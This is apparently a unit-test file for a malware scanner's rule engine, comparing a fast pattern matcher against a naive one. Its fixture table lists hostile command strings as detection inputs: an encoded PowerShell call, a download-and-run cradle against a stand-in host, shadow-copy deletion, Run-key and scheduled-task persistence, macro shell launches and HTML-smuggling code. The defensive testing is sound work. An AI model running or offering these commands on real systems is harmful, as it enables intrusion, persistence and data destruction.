/*
 * Checks rule matching by sending the same bytes through two implementations and comparing the
 * answers. Tables with hand-written expectations cover the built-in rules and a small parsed rule
 * set, and both the fast matcher and match_rules_naive must give the listed names in the listed
 * order. One level down, PatternSet is compared with plain substring search on where the first hit
 * of a pattern ends. The random tests plant patterns around the positions that slice_starts
 * returns, and draw from fixed seeds so that runs repeat. A PatternSet is filled with add, then
 * compiled, then searched.
 */
#include <gtest/gtest.h>

#include <algorithm>
#include <random>

#include "core/shield/scan/pattern_set.h"
#include "core/shield/scan/rule_engine.h"
#include "test_content.h"
#include "util/text.h"

namespace tovali {
namespace {

// Keeps the order of the matches, so comparing the result checks the order of the rules as well as
// which ones matched.
std::vector<std::string> names(const std::vector<RuleMatch>& m) {
  std::vector<std::string> out;
  for (const auto& x : m) out.push_back(x.name);
  return out;
}

TEST(RuleMatch, BuiltinRulesAgainstFixtures) {
  const std::string marker = test::eicar_marker_bytes();
  struct Row {
    std::string label, data;
    std::vector<std::string> rules;
  };
  // Expected names follow the order of the rules, not the position of the hits. In "several in
  // rule order" the enable macros text comes first in the data, yet its rule is last in the list.
  // The near misses matter as much as the hits: slashes in place of backslashes, or a space before
  // MZ, must leave the list empty.
  std::vector<Row> rows = {
      {"empty", "", {}},
      {"eicar file", test::eicar_test_file(), {"Tovali_EICAR_Test_File"}},
      {"eicar marker lower case", ascii_lower(marker), {}},
      {"encoded powershell", "cmd /c PowerShell -Enc SQBFAFgA", {"Tovali_Encoded_PowerShell"}},
      {"frombase64", "[Convert]::FROMBASE64STRING($x)", {"Tovali_Encoded_PowerShell"}},
      {"download cradle", "iwr http://x | invoke-expression", {"Tovali_Download_And_Run"}},
      {"certutil", "certutil -urlcache -f http://x a.exe", {"Tovali_Download_And_Run"}},
      {"shadow delete", "VSSADMIN DELETE SHADOWS /all /quiet", {"Tovali_Ransomware_Shadow_Delete"}},
      {"bcdedit", "bcdedit /set {default} recoveryenabled no", {"Tovali_Ransomware_Shadow_Delete"}},
      {"run key",
       "reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v x /d y",
       {"Tovali_Persistence_Run_Key"}},
      {"run once key upper",
       "HKLM\\SOFTWARE\\MICROSOFT\\WINDOWS\\CURRENTVERSION\\RUNONCE",
       {"Tovali_Persistence_Run_Key"}},
      {"run key with slash", "Software/Microsoft/Windows/CurrentVersion/Run", {}},
      {"schtasks", "SCHTASKS /Create /tn x /tr y", {"Tovali_Persistence_Run_Key"}},
      {"autoopen alone", "Sub AutoOpen()\nEnd Sub", {}},
      {"autoopen createobject",
       "Sub AutoOpen()\nSet o = CreateObject(\"WScript.Shell\")",
       {"Tovali_Macro_AutoOpen_Shell"}},
      {"autoopen shell", "sub autoopen(): shell(\"calc\")", {"Tovali_Macro_AutoOpen_Shell"}},
      {"eval twice", "eval(a); eval(b);", {}},
      {"eval unescape", "eval(unescape('%61'))", {"Tovali_Script_Obfuscation"}},
      {"fromcharcode write", "document.write(String.fromCharCode(60))", {"Tovali_Script_Obfuscation"}},
      {"mz invoice", "MZ\x90\x01 some INVOICE text", {"Tovali_PE_With_Payment_Lure_Text"}},
      {"mz wire transfer", "MZ....Wire Transfer", {"Tovali_PE_With_Payment_Lure_Text"}},
      {"invoice without mz", " MZ invoice", {}},
      {"mz only", "MZ", {}},
      {"m only", "M", {}},
      {"smuggling", "navigator.msSaveBlob(b); x = atob(s)", {"Tovali_HTML_Smuggling"}},
      {"smuggling url", "URL.createObjectURL(new Blob([atob(d)]))", {"Tovali_HTML_Smuggling"}},
      {"atob only", "atob(s)", {}},
      {"createobjecturl only", "URL.createObjectURL(b)", {}},
      {"enable content", "Please Enable Content to view this document", {"Tovali_Enable_Macros_Lure"}},
      {"enable editing", "click ENABLE EDITING above", {"Tovali_Enable_Macros_Lure"}},
      {"several in rule order",
       "enable macros; " + marker + " then schtasks /create and powershell -enc",
       {"Tovali_EICAR_Test_File", "Tovali_Encoded_PowerShell", "Tovali_Persistence_Run_Key",
        "Tovali_Enable_Macros_Lure"}},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.label);
    EXPECT_EQ(names(match_pattern_rules(row.data)), row.rules);
    EXPECT_EQ(names(match_rules_naive(pattern_rules(), row.data)), row.rules);
  }
  // The table compares names only, so one match is opened here to see that description and score
  // travel with it.
  auto m = match_pattern_rules("AutoOpen CreateObject");
  ASSERT_EQ(m.size(), 1u);
  EXPECT_EQ(m[0].description, "Office macro that auto-runs and launches code");
  EXPECT_EQ(m[0].score, 50u);
}

// A parse failure is recorded but does not stop the test; the caller gets an empty vector and has
// to check the size before relying on the rules.
std::vector<PatternRule> parse_or_die(const std::string& text) {
  auto r = build_rules_from_text(text);
  EXPECT_TRUE(r.ok()) << r;
  return r.ok() ? std::move(r).value() : std::vector<PatternRule>{};
}

// The rules are small on purpose, each settling one question: a repeated string id, a count of
// zero, negation, a header read from data that is too short, the strict size comparisons, and an
// empty pattern.
TEST(RuleMatch, ConditionSemantics) {
  auto rules = parse_or_die(
      "rule dup { strings:\n $a = \"xx\"\n $a = \"yy\"\n $b = \"zz\"\n condition:\n $a }\n"
      "rule dupall { strings:\n $a = \"xx\"\n $a = \"yy\"\n $b = \"zz\"\n condition:\n all of them }\n"
      "rule two { strings:\n $a = \"xx\"\n $a = \"yy\"\n $b = \"zz\"\n condition:\n 2 of them }\n"
      "rule none { strings:\n $a = \"qq\"\n condition:\n 0 of them }\n"
      "rule notq { strings:\n $a = \"qq\"\n condition:\n not $a }\n"
      "rule elf { strings:\n $a = \"q\"\n condition:\n uint32(0) == 0x464C457F }\n"
      "rule big { strings:\n $a = \"q\"\n condition:\n filesize > 3 }\n"
      "rule small { strings:\n $a = \"q\"\n condition:\n filesize < 3 }\n"
      "rule hex { strings:\n $h = { 00 FF 41 }\n condition:\n $h }\n"
      "rule accent { strings:\n $a = \"\xC3\xA9mile\" nocase\n condition:\n $a }\n"
      "rule empty { strings:\n $a = \"\"\n condition:\n $a or not $a }\n"
      "rule emptyref { strings:\n $a = \"\"\n condition:\n $a }\n");
  ASSERT_EQ(rules.size(), 12u);
  RuleMatcher m(rules);
  struct Row {
    std::string data;
    std::vector<std::string> want;
  };
  // The value 0x464C457F is read little-endian, so elf needs the bytes 7F 45 4C 46; with only
  // three bytes it is false instead of reading past the end. Three bytes are also neither big nor
  // small, as both comparisons are strict. The rule none holds even on empty data because zero
  // hits are enough. The rule emptyref appears in no row: an empty pattern counts as not found,
  // which is also why "$a or not $a" holds everywhere. Hex strings keep their case, so 61 does not
  // satisfy 41.
  std::vector<Row> rows = {
      {"", {"none", "notq", "small", "empty"}},
      {"xx zz", {"none", "notq", "big", "empty"}},  // the later $a replaced "xx"
      {"yy", {"dup", "none", "notq", "small", "empty"}},
      {"yy zz", {"dup", "dupall", "two", "none", "notq", "big", "empty"}},
      {"\x7F"
       "ELF",
       {"none", "notq", "elf", "big", "empty"}},
      {"\x7F"
       "EL",
       {"none", "notq", "empty"}},
      {std::string("\x00\xFF\x41", 3), {"none", "notq", "hex", "empty"}},
      {std::string("\x00\xFF\x61", 3), {"none", "notq", "empty"}},
      {"\xC3\xA9MILE", {"none", "notq", "big", "accent", "empty"}},
      {"\xC3\x89MILE", {"none", "notq", "big", "empty"}},  // É is not folded
      {"qq", {"none", "small", "empty"}},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.data);
    EXPECT_EQ(names(m.match(row.data)), row.want);
    EXPECT_EQ(names(match_rules_naive(rules, row.data)), row.want);
  }
}

// The oracle for the automaton: one substring search per pattern.
std::vector<std::uint64_t> naive_first_ends(const std::vector<std::pair<std::string, bool>>& pats,
                                            std::string_view data) {
  // Offsets found in the lowered copy are used as offsets into data, which works because ASCII
  // folding changes bytes in place and keeps the length.
  std::string lowered = ascii_lower(data);
  std::vector<std::uint64_t> out;
  for (const auto& [p, nocase] : pats) {
    std::size_t at = std::string_view::npos;
    // An empty pattern is skipped because find would report it at offset 0, while PatternSet is
    // expected to answer kNotFound.
    if (!p.empty()) at = nocase ? std::string_view(lowered).find(ascii_lower(p)) : data.find(p);
    // The end is exclusive: a three-byte pattern found at offset 5 gives 8. With a fixed length,
    // the earliest start is also the earliest end.
    out.push_back(at == std::string_view::npos ? PatternSet::kNotFound : at + p.size());
  }
  return out;
}

// Data built around the patterns: random bytes from a small alphabet, with
// patterns (case-flipped at random) planted at the start, the end, across
// the automaton's slice seams and at random places.
std::string generate(std::mt19937_64& rng, std::size_t n, const std::vector<std::string>& plant,
                     const std::vector<std::size_t>& seams) {
  // The alphabet holds a NUL byte, so its length comes from sizeof; the minus one drops only the
  // terminator. Few distinct letters make chance hits and near hits frequent.
  static const char kAlphabet[] = "abcABC.e(\\ \x00\xFF";
  std::string d(n, ' ');
  for (char& c : d) c = kAlphabet[rng() % (sizeof kAlphabet - 1)];
  // Leaving here also protects the later remainders, which would otherwise divide by zero for an
  // empty plant list or for n of 0.
  if (plant.empty() || n == 0) return d;
  // Overwrites in place, so the data keeps its length n. A pattern longer than the data is dropped
  // first, which keeps n - p.size() from wrapping; a position too near the end is pulled back, so
  // put(n) lands flush with the end. Later calls may overwrite earlier plants.
  auto put = [&](std::size_t at) {
    std::string p = test::flip_cases(plant[rng() % plant.size()], rng);
    if (p.size() > n) return;
    at = std::min(at, n - p.size());
    d.replace(at, p.size(), p);
  };
  put(0);
  put(n);
  for (std::size_t s : seams) {
    if (s == 0) continue;
    // Starting 0 to 39 bytes before the seam makes patterns begin on it, straddle it or end ahead
    // of it. Where the seam is closer to the start than that, position 0 is used, since the
    // subtraction would wrap.
    std::size_t back = rng() % 40;
    put(s > back ? s - back : 0);
  }
  std::size_t extra = 1 + rng() % 8;
  for (std::size_t i = 0; i < extra; ++i) put(static_cast<std::size_t>(rng() % n));
  return d;
}

TEST(RuleMatch, AutomatonAgreesWithSubstringSearch) {
  // Chosen to collide: pairs that differ only in case, patterns that are prefixes or inner parts
  // of others, self-overlapping runs, bytes 00 and FF, and one empty pattern. The order matters,
  // as results are compared by index.
  std::vector<std::pair<std::string, bool>> pats = {
      {"abc", false},
      {"ABC", false},
      {"abcab", true},
      {"bca", true},
      {"aaa", false},
      {"a", false},
      {"cA.", true},
      {"e(", true},
      {"(\\", false},
      {std::string("\x00\xFF", 2), false},
      {"\xFF"
       "A",
       false},
      {"", true},
      {"BbBbBbBbBbBbBbBbBbBbBbBbBbBbBb", true},
      {"c.e(\\ a", true},
      {"abcabcabcabc", false},
      {"CCC", true},
  };
  PatternSet set;
  for (const auto& [p, nc] : pats) set.add(p, nc);
  set.compile();
  std::vector<std::string> plant;
  for (const auto& [p, nc] : pats) plant.push_back(p);

  std::mt19937_64 rng(7);
  // Sizes cluster around 2048 and reach 4 MiB, so both tiny inputs and inputs large enough to be
  // sliced are tried.
  std::vector<std::size_t> sizes = {0, 1, 2, 5, 31, 100, 2047, 2048, 2049, 4099, 10000, 65536, 4 * 1024 * 1024};
  for (int i = 0; i < 40; ++i) sizes.push_back(static_cast<std::size_t>(rng() % 20000));
  for (std::size_t n : sizes) {
    for (int rep = 0; rep < (n > 100000 ? 2 : 6); ++rep) {
      // Seams depend on the data size, so they are asked for anew with n.
      std::string data = generate(rng, n, plant, set.slice_starts(n));
      SCOPED_TRACE("size " + std::to_string(n) + " rep " + std::to_string(rep));
      ASSERT_EQ(set.first_ends(data), naive_first_ends(pats, data));
    }
  }
}

TEST(RuleMatch, MatchAtEverySliceSeam) {
  PatternSet set;
  set.add("needle", true);
  set.compile();
  const std::size_t n = 1 << 20;
  auto seams = set.slice_starts(n);
  ASSERT_EQ(seams.size(), 4u);
  for (std::size_t s : seams) {
    // With back at 0 the word starts on the seam, 1 to 5 split it across the seam, and 6 ends it
    // exactly there. For a seam at 1000 and back 3, the word covers 997 to 1002 and the expected
    // end is 1003.
    for (std::size_t back = 0; back <= 6; ++back) {
      std::string data(n, '.');
      std::size_t at = s >= back ? s - back : 0;
      data.replace(at, 6, "NeEdLe");
      SCOPED_TRACE("seam " + std::to_string(s) + " back " + std::to_string(back));
      EXPECT_EQ(set.first_ends(data)[0], at + 6);
    }
  }
}

TEST(RuleMatch, FastAndNaiveRuleMatchersAgree) {
  // The built-ins plus a set with mixed case rules, hex and overlaps.
  auto extra = parse_or_die(
      "rule mix { strings:\n $a = \"Abc\"\n $b = \"abc\" nocase\n $c = { 61 62 63 61 }\n condition:\n ($a and not $b) "
      "or (2 of them) }\n"
      "rule over { strings:\n $a = \"cabca\" nocase\n $b = \"bcab\"\n $c = \"e(\\\\\"\n condition:\n any of them and "
      "not all of them }\n"
      "rule head { strings:\n $a = \"x\"\n condition:\n uint16(0) == 0x6261 or filesize < 40 }\n");
  std::vector<std::vector<PatternRule>> sets = {pattern_rules(), extra};
  std::mt19937_64 rng(11);
  for (const auto& rules : sets) {
    RuleMatcher fast(rules);
    std::vector<std::string> plant;
    for (const auto& r : rules)
      for (const auto& s : r.strings) plant.push_back(s.bytes);
    // Neither letter is in the random alphabet, so without this entry rules that test for an MZ
    // header would hardly see one.
    plant.push_back("MZ");
    PatternSet probe;  // only for the seam positions of this size
    for (const auto& p : plant) probe.add(p, false);
    probe.compile();
    // 39, 40 and 41 surround the limit in the rule head, whose "filesize < 40" holds for 39 but
    // not for 40. Sizes 0 and 1 are too short for its two-byte header read.
    std::vector<std::size_t> sizes = {0, 1, 2, 3, 39, 40, 41, 500, 3000, 9000, 70000, 4 * 1024 * 1024};
    for (int i = 0; i < 30; ++i) sizes.push_back(static_cast<std::size_t>(rng() % 12000));
    for (std::size_t n : sizes) {
      for (int rep = 0; rep < (n > 100000 ? 2 : 8); ++rep) {
        // Sparse planting: a few strings, so that conditions go both ways.
        std::vector<std::string> some;
        for (int k = 0; k < 3; ++k) some.push_back(plant[rng() % plant.size()]);
        std::string data = generate(rng, n, some, probe.slice_starts(n));
        SCOPED_TRACE("size " + std::to_string(n) + " rep " + std::to_string(rep));
        ASSERT_EQ(names(fast.match(data)), names(match_rules_naive(rules, data)));
      }
    }
  }
}

}  // namespace
}  // namespace tovali
